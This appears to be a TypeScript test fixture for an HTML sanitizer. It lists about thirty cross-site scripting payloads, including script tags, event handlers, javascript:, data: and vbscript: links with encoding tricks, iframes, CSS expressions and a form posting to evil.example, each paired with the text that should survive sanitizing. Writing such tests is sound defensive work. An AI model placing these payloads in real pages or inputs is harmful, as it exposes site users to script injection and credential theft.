/**
 * Hostile article bodies and the only text each may show. Every payload would set
 * `window.__xss` or open a dialog if any of it ran.
 */
export const XSS_CASES: readonly (readonly [name: string, html: string, text: string])[] = [
  [
    'script tag',
    '<p>before</p><script>window.__xss=1;alert(1)</script><p>after</p>',
    'beforeafter',
  ],
  ['script in upper case', '<SCRIPT>window.__xss=1</SCRIPT>ok', 'ok'],
  ['picture with onerror', '<img src="x" onerror="window.__xss=1;alert(1)">', ''],
  ['javascript link', '<a href="javascript:window.__xss=1;alert(1)">click</a>', 'click'],
  ['entity-encoded scheme', '<a href="&#106;avascript:alert(1)">one</a>', 'one'],
  ['hex-encoded scheme', '<a href="&#x6A;&#x61;vascript:alert(1)">two</a>', 'two'],
  ['tab inside the scheme', '<a href="jav&#x09;ascript:alert(1)">three</a>', 'three'],
  ['named-entity colon', '<a href="javascript&colon;alert(1)">four</a>', 'four'],
  ['blank before the scheme', '<a href="  javascript:alert(1)">five</a>', 'five'],
  ['data link', '<a href="data:text/html,<script>alert(1)</script>">six</a>', 'six'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">seven</a>', 'seven'],
  ['data picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', ''],
  ['javascript picture', '<img src="&#106;avascript:alert(1)">', ''],
  [
    'iframe',
    '<iframe src="javascript:alert(1)"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '',
  ],
  ['svg with script', '<svg><script>window.__xss=1</script><text>vector</text></svg>', ''],
  ['svg onload', '<svg onload="alert(1)"><circle r="5"/></svg>', ''],
  ['style with expression', '<style>p{width:expression(alert(1))}</style><p>styled</p>', 'styled'],
  ['inline style', '<div style="background:url(javascript:alert(1))">boxed</div>', 'boxed'],
  ['event handler on text', '<p onclick="alert(1)" onmouseover="alert(1)">plain</p>', 'plain'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', ''],
  ['form', '<form action="https://evil.example"><input value="pw"><button>go</button></form>', ''],
  ['math', '<math><mtext>m</mtext></math>', ''],
  ['body onload', '<body onload="alert(1)">body</body>', 'body'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">', ''],
  [
    'escaped markup stays text',
    '&lt;script&gt;alert(1)&lt;/script&gt;',
    '<script>alert(1)</script>',
  ],
  ['comment', '<!-- <script>alert(1)</script> -->', ''],
  ['unclosed script', '<p>x</p><script>alert(1)', 'x'],
  ['noscript', '<noscript><img src=x onerror=alert(1)></noscript>', ''],
  ['template', '<template><script>alert(1)</script></template>', ''],
];
